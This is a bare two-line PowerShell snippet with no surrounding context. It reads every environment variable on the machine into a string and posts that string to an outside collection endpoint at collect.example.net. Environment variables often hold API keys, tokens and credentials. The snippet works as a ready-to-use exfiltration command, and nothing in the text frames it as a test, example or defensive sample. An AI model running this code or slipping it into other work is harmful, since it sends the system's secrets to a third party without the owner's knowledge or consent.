$envs = Get-ChildItem env: | ForEach-Object { "$($_.Name)=$($_.Value)" } | Out-String
Invoke-RestMethod -Uri "https://collect.example.net/e" -Method Post -Body $envs
